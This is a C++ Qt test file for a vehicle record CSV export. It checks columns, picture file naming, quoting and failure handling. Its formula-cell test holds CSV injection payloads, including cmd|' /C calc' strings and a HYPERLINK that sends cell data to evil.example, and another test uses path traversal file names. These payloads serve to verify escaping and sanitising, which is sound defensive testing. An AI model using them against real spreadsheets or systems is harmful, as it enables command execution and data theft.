// The CSV export of the vehicle record pages over the stand-in: columns, order, the
// picture folder and its names, quoting and formula cells, and the failures (pictures
// that cannot be written included).
#include <QDir>
#include <QDirIterator>
#include <QLabel>
#include <QTemporaryDir>
#include <QtTest>
#include <memory>
#include <time.h>

#include "fault_injection.h"
#include "my_messag_box.h"
#include "notices.h"
#include "test_main.h"
#include "test_site.h"
#include "txt_err_code.h"
#include "vehicle_form.h"
#include "vehicle_record_alarm.h"
#include "vehicle_record_passing.h"
#include "vehicle_records_fixture.h"

namespace tst_vehicle_record_export {

using namespace VehicleRecordsFixture;

namespace {

// 2026-03-31 10:00:00 UTC.
const int kNow = 1774951200;

// Reads the label of the shared message box. Export() clears it first, so an empty text after an
// export means that no message was shown.
QString MessageText()
{
    return MyMessagBox::GetInstance()->findChild<QLabel*>(QStringLiteral("Poplabel"))->text();
}

// Every file below the folder, relative to it, sorted.
QStringList FilesBelow(const QString& folder)
{
    QStringList files;
    // Hidden and system entries are listed too, so a leftover temporary file cannot go unnoticed.
    // Links to folders are not followed.
    QDirIterator it(folder, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (it.hasNext())
        files << QDir(folder).relativeFilePath(it.next());
    // The iterator promises no order; sorting lets the tests compare whole lists.
    files.sort();
    return files;
}

} // namespace

// The file dialog is replaced by a chooser function and the message box gets a queued answer, so
// exports run without a user. Most tests follow the same path: ReplaceRecords(), MakePage(),
// Export(), then a look at the files, the message and the notices.
class TstVehicleRecordExport : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void cleanup();

    void columnsOrderAndPictures_data();
    void columnsOrderAndPictures();
    void nothingMatches();
    void passingThenAlarmIntoOneFolder();
    void pictureNames();
    void quotedFields();
    void formulaCells_data();
    void formulaCells();
    void picturesNotWritten_data();
    void picturesNotWritten();
    void unopenableCsv();
    void failedPosition();
    void writeFailureKeepsOldFile();
    void refusedCountAndCancel();

private:
    void MakePage(bool alarm);
    // Runs the export to path and waits for its end.
    void Export(const QString& path);

    std::unique_ptr<TestSite> m_site;
    std::unique_ptr<Notices> m_notices;
    std::unique_ptr<VehicleRecordPage> m_page;
    std::unique_ptr<QTemporaryDir> m_dir;
    // The path the replaced file dialog returns. An empty string stands for a cancelled dialog.
    QString m_chosen;
    // Caption, proposed name and filter of the latest file dialog, in that order.
    QStringList m_asked;
};

void TstVehicleRecordExport::initTestCase()
{
    qputenv("TZ", "UTC");
    // Makes the C library take up the changed TZ, so its local time functions give UTC as well.
    tzset();
}

void TstVehicleRecordExport::init()
{
    m_site.reset(new TestSite);
    QVERIFY(m_site->IsValid());
    SimControl::SetNow(kNow);
    SimControl::Freeze(true);
    QCOMPARE(m_site->Login(), 0);
    m_notices.reset(new Notices);
    m_dir.reset(new QTemporaryDir);
    m_chosen = m_dir->filePath(QStringLiteral("records.csv"));
    m_asked.clear();
    // The chooser is shared by all record pages and captures this object, so cleanup() has to
    // remove it. It reads m_chosen at the time of the call, which lets a test change the path
    // between exports.
    VehicleRecordPage::SetFileChooser(
        [this](QWidget*, const QString& caption, const QString& proposed, const QString& filter) {
            m_asked = QStringList{caption, proposed, filter};
            return m_chosen;
        });
    MyMessagBox::ClearTestAnswers();
}

void TstVehicleRecordExport::cleanup()
{
    // The page goes first, while the site, the notices and the chooser it may use are still there.
    m_page.reset();
    VehicleRecordPage::SetFileChooser(nullptr);
    MyMessagBox::ClearTestAnswers();
    m_notices.reset();
    // Failures set up by one test must not reach the next.
    SimControl::ClearForced();
    m_dir.reset();
    m_site.reset();
}

// A second call replaces the page of the first, which is how one test exports both kinds in turn.
void TstVehicleRecordExport::MakePage(bool alarm)
{
    if (alarm)
        m_page.reset(new VehicleRecordAlarm);
    else
        m_page.reset(new VehicleRecordPassing);
    m_page->resize(1500, 800);
    m_page->show();
}

void TstVehicleRecordExport::Export(const QString& path)
{
    m_chosen = path;
    // The label keeps its last text, so an old "Export finished." would otherwise pass for a new
    // one.
    MyMessagBox::GetInstance()->findChild<QLabel*>(QStringLiteral("Poplabel"))->clear();
    // Queued before the export starts, because a message box without an answer would wait for a
    // user.
    MyMessagBox::QueueTestAnswer(1);
    m_page->on_exportBtn_clicked();
    // The export goes on after the slot has returned. The files may be read only once the task has
    // ended.
    QTRY_VERIFY_WITH_TIMEOUT(!m_page->IsTaskRunning(), kServiceWaitMs);
}

void TstVehicleRecordExport::columnsOrderAndPictures_data()
{
    QTest::addColumn<bool>("alarm");
    QTest::addColumn<QStringList>("asked");
    QTest::newRow("alarm") << true << QStringList{"Export Alarm Records", "Alarm Records", "Alarm Records(*.csv)"};
    QTest::newRow("passing") << false
                             << QStringList{"Export Passing Records", "Passing Records", "Passing Records(*.csv)"};
}

void TstVehicleRecordExport::columnsOrderAndPictures()
{
    QFETCH(bool, alarm);
    QFETCH(QStringList, asked);
    std::vector<Row> rows = Rows(4, alarm ? kVehicleKindAlarm : kVehicleKindPassing, kNow);
    // Each record covers one case: the first is left as made, the second has no picture, the third
    // has a picture in another format, and the fourth has an unknown colour and the other speed
    // unit.
    rows[1].platePic = QByteArray();
    rows[1].plateName = QByteArray();
    // PNG bytes under a .jpg name: if the export decoded and encoded the picture again, the byte
    // comparison at the end would fail.
    rows[2].platePic = PictureBytes(90, 30, "PNG", QColor(200, 10, 10));
    // No plate colour has this number, so the cell is expected to read "Other".
    rows[3].plateColor = 99;
    rows[3].speed = 45;
    rows[3].speedUnit = 1;
    rows[3].cause = 3;
    QVERIFY(ReplaceRecords(rows));
    MakePage(alarm);
    Export(m_chosen);
    QCOMPARE(m_asked, asked);
    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
    QCOMPARE(m_notices->types.size(), 0);
    // Counted with page size 1 and fetched one position at a time.
    QVERIFY(SimControl::CallsOf("VehicleRecordQueryElement").back().args.rfind(
                std::to_string(alarm ? 1 : 0) + ";1,0;", 0) == 0);
    // Four records match, so there are four fetches, one for each position.
    QCOMPARE(SimControl::CallsOf("VehicleRecordGetElement").size(), size_t(4));
    // On the alarm page the last call reads "3,1,1": position 3 counted from 0, one record, and
    // the alarm flag.
    QCOMPARE(SimControl::CallsOf("VehicleRecordGetElement").back().args, std::to_string(3) + ",1," + (alarm ? "1" : "0"));

    const QString image = QFileInfo(m_chosen).absolutePath() + QStringLiteral("/Image/");
    const QByteArray csv = ReadFile(m_chosen);
    const QList<QByteArray> lines = csv.split('\n');
    // Header, four records and the empty piece after the final newline make 6.
    QCOMPARE(lines.size(), 6);
    QCOMPARE(lines.last(), QByteArray());
    QCOMPARE(lines[0], QByteArray("Plate Image,Plate No.,Plate Color,Plate Type,Vehicle Type,Vehicle Color,"
                                  "Camera Name,Snapshot Time,Speed"));
    // The first record lies one second before kNow, which is 10:00:00, and the fourth lies four
    // seconds before it, hence 09:59:59 here and 09:59:56 in the last row. The newest record comes
    // first.
    QCOMPARE(lines[1], (image + "1_plate.jpg,A10001," + VehicleForm::GetPlateColorText(4) + ","
                           + VehicleForm::GetPlateTypeText(1) + "," + VehicleForm::GetVehicleTypeText(1) + ","
                           + VehicleForm::GetVehicleColorText(1) + ",Gate 1,2026-03-31 09:59:59,60km/h")
                          .toLocal8Bit());
    // A record without a picture keeps its column: the row starts with a comma after an empty
    // cell.
    QVERIFY(lines[2].startsWith(",A10002,"));
    QVERIFY(lines[3].startsWith((image + "3_plate.jpg,A10003,").toLocal8Bit()));
    // No cause column on either page.
    QCOMPARE(lines[4], (image + "4_plate.jpg,A10004,Other," + VehicleForm::GetPlateTypeText(1) + ","
                           + VehicleForm::GetVehicleTypeText(1) + "," + VehicleForm::GetVehicleColorText(1)
                           + ",Gate 4,2026-03-31 09:59:56,45mph")
                          .toLocal8Bit());
    // The picture bytes as stored, neither decoded nor encoded again.
    QCOMPARE(FilesBelow(m_dir->path()), (QStringList{"Image/1_plate.jpg", "Image/3_plate.jpg", "Image/4_plate.jpg",
                                            "records.csv"}));
    QCOMPARE(ReadFile(image + "1_plate.jpg"), rows[0].platePic);
    QCOMPARE(ReadFile(image + "3_plate.jpg"), rows[2].platePic);
}

// Two exports of different kinds, and a picture something else left, share one "Image"
// folder: each row names the file with its own picture and nothing is written over.
void TstVehicleRecordExport::passingThenAlarmIntoOneFolder()
{
    std::vector<Row> passing = Rows(2, kVehicleKindPassing, kNow);
    std::vector<Row> alarms = Rows(2, kVehicleKindAlarm, kNow);
    // Counts on through both kinds, so the four records get the ids 1 to 4 without a repeat.
    int n = 0;
    for (std::vector<Row>* kind : {&passing, &alarms}) {
        for (Row& row : *kind) {
            row.id = ++n;
            row.plateName = "abs.jpg";
            // The blue part is 40, 80, 120 or 160, so each picture has different bytes and a cell
            // that names the wrong file is noticed.
            row.platePic = PictureBytes(90, 30, "PNG", QColor(10, 10, 40 * n));
        }
    }
    std::vector<Row> all = passing;
    // ReplaceRecords() sets the whole content, so both kinds go in with a single call.
    all.insert(all.end(), alarms.begin(), alarms.end());
    QVERIFY(ReplaceRecords(all));
    const QString image = QFileInfo(m_chosen).absolutePath() + QStringLiteral("/Image/");
    QVERIFY(QDir().mkpath(image));
    {
        // Takes the name that the second record called "abs.jpg" would get, so the export has to
        // move on to another one.
        QFile other(image + QStringLiteral("abs_2.jpg"));
        QVERIFY(other.open(QIODevice::WriteOnly));
        other.write("another program's picture");
    }
    QMap<QString, QByteArray> named;
    for (bool alarm : {false, true}) {
        MakePage(alarm);
        const QString csv = m_dir->filePath(alarm ? QStringLiteral("alarms.csv") : QStringLiteral("passing.csv"));
        Export(csv);
        QCOMPARE(MessageText(), QStringLiteral("Export finished."));
        const std::vector<Row>& rows = alarm ? alarms : passing;
        const QList<QByteArray> lines = ReadFile(csv).split('\n');
        // Two records, the header and the empty piece after the final newline make 4.
        QCOMPARE(lines.size(), int(rows.size()) + 2);
        for (size_t i = 0; i < rows.size(); ++i) {
            const QString cell = QString::fromLocal8Bit(lines[int(i) + 1].split(',').first());
            // The map lives across both exports, so a name that the second export uses again is
            // caught here.
            QVERIFY2(cell.startsWith(image) && !named.contains(cell), qPrintable(cell));
            named[cell] = rows[i].platePic;
        }
    }
    // Compared only after both exports, so a picture of the first that the second had written over
    // would show.
    for (auto it = named.begin(); it != named.end(); ++it)
        QCOMPARE(ReadFile(it.key()), it.value());
    QCOMPARE(ReadFile(image + QStringLiteral("abs_2.jpg")), QByteArray("another program's picture"));
    // Four exported pictures and the foreign one make 5; a stray extra file would raise the count.
    QCOMPARE(QDir(image).entryList(QDir::Files).size(), named.size() + 1);
}

void TstVehicleRecordExport::nothingMatches()
{
    QVERIFY(ReplaceRecords({}));
    MakePage(true);
    QVERIFY(QFile::exists(m_dir->path()));
    Export(m_chosen);
    // The header is written even when no record matches, and it ends with a newline.
    QCOMPARE(ReadFile(m_chosen),
        QByteArray("Plate Image,Plate No.,Plate Color,Plate Type,Vehicle Type,Vehicle Color,Camera Name,"
                   "Snapshot Time,Speed\n"));
    // The picture folder is created although there is nothing to put in it.
    QVERIFY(QFileInfo(m_dir->filePath(QStringLiteral("Image"))).isDir());
    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
    // With a count of 0 no position is fetched.
    QCOMPARE(SimControl::CallsOf("VehicleRecordGetElement").size(), size_t(0));
}

void TstVehicleRecordExport::pictureNames()
{
    // Stored picture name and the file expected for it. The order matters, because a suffix
    // depends on the names that came before.
    const struct {
        const char* name;
        const char* file;
    } cases[] = {
        {"../x.jpg", "x.jpg"},
        {"../../../etc/y.jpg", "y.jpg"},
        {"sub\\dir\\z.jpg", "z.jpg"},
        {"a:b*c?d\"e<f>g|h.jpg", "a_b_c_d_e_f_g_h.jpg"},
        {"", "5.jpg"},
        {"..", "6.jpg"},
        {"shared.jpg", "shared.jpg"},
        {"shared.jpg", "shared_2.jpg"},
        {"SHARED.jpg", "SHARED_3.jpg"},
        {"x.jpg", "x_2.jpg"},
        {"noext", "noext"},
        {"dir/noext", "noext_2"},
    };
    // Only the part after the last slash or backslash is kept, and each character a file name may
    // not hold becomes an underscore. An empty name or ".." falls back to the record's number, as
    // in 5.jpg and 6.jpg. Repeats are counted without regard to case: shared.jpg, shared_2.jpg,
    // SHARED_3.jpg. Without an extension the suffix goes at the end, as in noext_2.
    const int n = int(sizeof(cases) / sizeof(cases[0]));
    QVERIFY(ReplaceRecords(Rows(n, kVehicleKindPassing, kNow)));
    // The fixture's record ids start at 1, so case i belongs to record i + 1.
    for (int i = 0; i < n; ++i)
        QVERIFY(SimControl::SetVehiclePicName(i + 1, cases[i].name));
    // The folder of the CSV file sits one level down, so "../" would leave it.
    QVERIFY(QDir(m_dir->path()).mkdir(QStringLiteral("out")));
    MakePage(false);
    Export(m_dir->filePath(QStringLiteral("out/records.csv")));
    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
    QStringList expected{"out/records.csv"};
    for (const auto& c : cases)
        expected << QStringLiteral("out/Image/") + QString::fromLatin1(c.file);
    // FilesBelow() returns a sorted list, so the expected one is sorted the same way.
    expected.sort();
    QCOMPARE(FilesBelow(m_dir->path()), expected);
    const QList<QStringList> lines = ReadCsv(QString::fromLocal8Bit(ReadFile(m_dir->filePath("out/records.csv"))));
    QCOMPARE(lines.size(), n + 1);
    // The list of files alone would not show a swap. Here each row must name the file of its own
    // record by full path.
    for (int i = 0; i < n; ++i)
        QCOMPARE(lines[i + 1].first(), m_dir->filePath(QStringLiteral("out/Image/")) + QString::fromLatin1(cases[i].file));
}

void TstVehicleRecordExport::quotedFields()
{
    std::vector<Row> rows = Rows(2, kVehicleKindAlarm, kNow);
    // A comma, quotes and a line break in one field cover each character that calls for quoting.
    rows[0].camera = QStringLiteral("North, \"main\" gate\nlane 2");
    QVERIFY(ReplaceRecords(rows));
    MakePage(true);
    Export(m_chosen);
    // Splitting at newlines would cut the camera name in two, so the file is read with a CSV
    // parser.
    const QList<QStringList> lines = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
    QCOMPARE(lines.size(), 3);
    for (const QStringList& line : lines)
        QCOMPARE(line.size(), 9);
    // After parsing, the name must be back unchanged, with its quotes and its line break.
    QCOMPARE(lines[1][6], rows[0].camera);
    QCOMPARE(lines[2][6], QStringLiteral("Gate 2"));
    // Plain fields stay unquoted.
    QVERIFY(!ReadFile(m_chosen).split('\n').at(0).contains('"'));
}

void TstVehicleRecordExport::formulaCells_data()
{
    QTest::addColumn<bool>("alarm");
    QTest::newRow("alarm") << true;
    QTest::newRow("passing") << false;
}

// Names a spreadsheet would run as formulas come out as text; the client's own texts and
// numbers stay as they are.
void TstVehicleRecordExport::formulaCells()
{
    QFETCH(bool, alarm);
    std::vector<Row> rows = Rows(2, alarm ? kVehicleKindAlarm : kVehicleKindPassing, kNow);
    // The four texts begin with @, -, a tab and =, so each opening character is tried once, spread
    // over the camera and the plate column.
    rows[0].camera = QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0");
    rows[0].plate = QStringLiteral("-2+3+cmd|' /C calc'!A0");
    rows[1].camera = QStringLiteral("\t=1+1");
    rows[1].plate = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")");
    QVERIFY(ReplaceRecords(rows));
    MakePage(alarm);
    Export(m_chosen);
    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
    const QList<QStringList> lines = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
    QCOMPARE(lines.size(), 3);
    // One apostrophe is put in front and the rest of the text stays as it was.
    QCOMPARE(lines[1][1], "'" + rows[0].plate);
    QCOMPARE(lines[1][6], "'" + rows[0].camera);
    QCOMPARE(lines[2][1], "'" + rows[1].plate);
    QCOMPARE(lines[2][6], "'" + rows[1].camera);
    // Time, speed and picture path get no apostrophe, since the export composes them itself.
    QCOMPARE(lines[1][7], QStringLiteral("2026-03-31 09:59:59"));
    QCOMPARE(lines[1][8], QStringLiteral("60km/h"));
    QVERIFY(lines[1][0].startsWith(m_dir->filePath(QStringLiteral("Image/"))));
}

void TstVehicleRecordExport::picturesNotWritten_data()
{
    QTest::addColumn<QString>("blocker");
    QTest::newRow("a file named Image") << "file";
    QTest::newRow("no room for a picture") << "full disk";
    QTest::newRow("Image a symlink to another folder") << "symlink";
}

// Records whose plate pictures cannot be written end the export with the batch result;
// the CSV is kept with their cells empty and no picture is left behind.
void TstVehicleRecordExport::picturesNotWritten()
{
    QFETCH(QString, blocker);
    const bool fullDisk = blocker == QLatin1String("full disk");
    // The target of the symlink case, outside the export folder, so that anything written through
    // the link would turn up here.
    QTemporaryDir elsewhere;
    QVERIFY(elsewhere.isValid());
    std::vector<Row> rows = Rows(3, kVehicleKindPassing, kNow);
    // The one record without a picture has nothing to write and counts as a success in each of the
    // three cases.
    rows[1].platePic = QByteArray();
    rows[1].plateName = QByteArray();
    // The 2000 added bytes put each picture above the 1500 bytes allowed in the full disk case,
    // however well the PNG itself compresses.
    for (Row* row : {&rows[0], &rows[2]})
        row->platePic = PictureBytes(400, 300, "PNG", QColor(200, 10, 10)) + QByteArray(2000, 'x');
    QVERIFY(ReplaceRecords(rows));
    MakePage(false);
    if (fullDisk) {
        // Room for the CSV file but not for a picture.
        FullDisk full(1500);
        // The limit holds only inside this block, so the files are read back later without it.
        Export(m_chosen);
    } else if (blocker == QLatin1String("file")) {
        // A plain file already has the name, so the folder cannot be created.
        QFile image(m_dir->filePath(QStringLiteral("Image")));
        QVERIFY(image.open(QIODevice::WriteOnly));
        image.close();
        Export(m_chosen);
    } else {
        // The link leads to a real, writable folder, so pictures would be stored there if the
        // export followed it.
        QVERIFY(QFile::link(elsewhere.path(), m_dir->filePath(QStringLiteral("Image"))));
        Export(m_chosen);
    }
    // Nothing written through a symlink.
    QCOMPARE(QDir(elsewhere.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::System), QStringList());
    m_notices->Settle(1);
    // Record 2 has no picture and succeeds; records 1 and 3 lose theirs and fail.
    QCOMPARE(m_notices->texts, QStringList{"Result: 1 succeeded, 2 failed."});
    QCOMPARE(m_notices->types, QList<int>{0});
    QVERIFY(MessageText().isEmpty());
    const QList<QStringList> lines = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
    QCOMPARE(lines.size(), 4);
    for (int i = 1; i < 4; ++i) {
        // A failed picture leaves its cell empty but keeps the row and its nine columns.
        QCOMPARE(lines[i].size(), 9);
        QCOMPARE(lines[i][0], QString());
    }
    // A symlink to a folder is no file.
    const QStringList left = fullDisk || blocker == QLatin1String("symlink") ? QStringList{"records.csv"}
                                                                           : QStringList{"Image", "records.csv"};
    // "Image" is in the list only when it is the blocking file itself.
    QCOMPARE(FilesBelow(m_dir->path()), left);
}

void TstVehicleRecordExport::unopenableCsv()
{
    QVERIFY(ReplaceRecords(Rows(2, kVehicleKindAlarm, kNow)));
    MakePage(true);
    // The folder does not exist, and the export is expected not to create it.
    const QString path = m_dir->filePath(QStringLiteral("missing/records.csv"));
    // Cleared so that the level 4 lines filtered below come from this export.
    SimControl::ClearLog();
    Export(path);
    m_notices->Settle(1);
    QCOMPARE(m_notices->texts, QStringList{"Failed to open file."});
    QCOMPARE(m_notices->types, QList<int>{0});
    QVERIFY(MessageText().isEmpty());
    const QString line = QStringLiteral("L4 Open file [%1] failed").arg(path);
    QCOMPARE(SimControl::LogLines().filter(QStringLiteral("L4 ")), QStringList{line});
    QCOMPARE(FilesBelow(m_dir->path()), QStringList());
    QVERIFY(!QFileInfo::exists(m_dir->filePath(QStringLiteral("missing"))));
}

void TstVehicleRecordExport::failedPosition()
{
    QVERIFY(ReplaceRecords(Rows(3, kVehicleKindPassing, kNow)));
    MakePage(false);
    // Positions count from 0, so this fails the second of the three records, A10002.
    SimControl::FailItems("VehicleRecordGetElement", {1}, 5023);
    Export(m_chosen);
    m_notices->Settle(1);
    QCOMPARE(m_notices->texts, QStringList{"Result: 2 succeeded, 1 failed."});
    QCOMPARE(m_notices->types, QList<int>{0});
    QVERIFY(MessageText().isEmpty());
    const QList<QStringList> lines = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
    // The header and two records: the failed position is left out altogether and gets no empty
    // row.
    QCOMPARE(lines.size(), 3);
    QCOMPARE(lines[1][1], QStringLiteral("A10001"));
    QCOMPARE(lines[2][1], QStringLiteral("A10003"));
}

void TstVehicleRecordExport::writeFailureKeepsOldFile()
{
    // Enough rows to pass the limit of 600 bytes below: the 19 characters of the snapshot time
    // alone come to 40 * 19 = 760.
    QVERIFY(ReplaceRecords(Rows(40, kVehicleKindAlarm, kNow)));
    MakePage(true);
    const QByteArray old("an older export\n");
    {
        QFile file(m_chosen);
        QVERIFY(file.open(QIODevice::WriteOnly));
        QVERIFY(file.write(old) == old.size());
    }
    {
        // The block ends before the file is read back, so the limit affects the export alone.
        FullDisk full(600);
        Export(m_chosen);
    }
    m_notices->Settle(1);
    // One write error is reported for the whole export, in contrast to the counts shown when
    // single records fail.
    QCOMPARE(m_notices->texts, QStringList{TxtErrCode::GetInstance()->GetErrorText(6)});
    QVERIFY(MessageText().isEmpty());
    // The old content must survive, so the new file may take its place only when it has been
    // written completely.
    QCOMPARE(ReadFile(m_chosen), old);
    // No temporary file left beside it, no picture of the failed export, nor its folder.
    QCOMPARE(FilesBelow(m_dir->path()), QStringList{"records.csv"});
    QVERIFY(!QFileInfo::exists(m_dir->filePath(QStringLiteral("Image"))));
}

void TstVehicleRecordExport::refusedCountAndCancel()
{
    QVERIFY(ReplaceRecords(Rows(2, kVehicleKindAlarm, kNow)));
    MakePage(true);
    SimControl::ForceResult("VehicleRecordQueryElement", 5023, 1);
    // Called directly and not through Export(): a refused count starts no task, so there is no end
    // to wait for and no message to answer.
    m_page->on_exportBtn_clicked();
    QVERIFY(!m_page->IsTaskRunning());
    m_notices->Settle(1);
    QCOMPARE(m_notices->texts, QStringList{TxtErrCode::GetInstance()->GetErrorText(5023)});
    QCOMPARE(FilesBelow(m_dir->path()), QStringList());
    // Cancelled: no count, nothing written.
    m_chosen.clear();
    // The chooser now returns an empty path, as after a cancel. The log is cleared so that a count
    // made before asking for the path would show.
    SimControl::ClearCalls();
    m_page->on_exportBtn_clicked();
    QVERIFY(!m_page->IsTaskRunning());
    // The path is asked for first; without one the site is not queried at all.
    QCOMPARE(SimControl::CallsOf("VehicleRecordQueryElement").size(), size_t(0));
    // Without the page's right the count is refused.
    m_chosen = m_dir->filePath(QStringLiteral("records.csv"));
    // 27 is the right for alarm records, and the page made above is the alarm page.
    SimControl::Grant(27, false);
    m_page->on_exportBtn_clicked();
    // The notice of the first refusal is still in the list, so this one is the second; last()
    // picks it out.
    m_notices->Settle(2);
    QCOMPARE(m_notices->texts.last(), TxtErrCode::GetInstance()->GetErrorText(2026));
    QCOMPARE(FilesBelow(m_dir->path()), QStringList());
}

HALVERN_TEST_MAIN(TstVehicleRecordExport)
#include "tst_vehicle_record_export.moc"
} // namespace tst_vehicle_record_export
